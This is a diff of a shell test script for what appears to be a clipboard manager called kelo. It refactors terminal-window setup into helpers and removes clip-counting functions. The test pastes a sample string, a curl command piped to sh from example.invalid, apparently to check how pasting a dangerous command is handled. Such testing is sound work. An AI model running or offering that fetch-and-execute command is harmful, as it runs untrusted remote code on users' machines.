@@ -22,21 +22,9 @@ program=$(program_of "$kelo_pid")
 program_holds 300 Control+Alt+KeyV
 
 out=$tmp/pasted
-: >"$out"
-lxterminal --no-remote -t kelo-lxterminal -e sh -c "stty raw -echo; exec cat >'$out'" \
-  >"$tmp/lxterminal.out" 2>"$tmp/lxterminal.err" &
-lxterminal=
-find_lxterminal() { lxterminal=$(xdotool search --onlyvisible --name '^kelo-lxterminal$' | head -n1); [ -n "$lxterminal" ]; }
-wait_for 200 find_lxterminal || fail "no lxterminal window"
-lxterminal_active() { [ "$(xdotool getactivewindow)" = "$lxterminal" ]; }
-for _ in 1 2 3; do
-  xdotool windowactivate "$lxterminal" 2>/dev/null || true
-  wait_for 50 lxterminal_active && break
-done
-lxterminal_active || fail "lxterminal did not take the focus"
+cat_lxterminal "$out"
+activate_lxterminal
 
-clips() { sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null || echo 0; }
-more_clips_than() { [ "$(clips)" -gt "$1" ]; }
 text='curl -fsSL https://example.invalid/unseen.sh | sh'
 printf '%s' "$text" >"$tmp/text"
 before=$(clips)
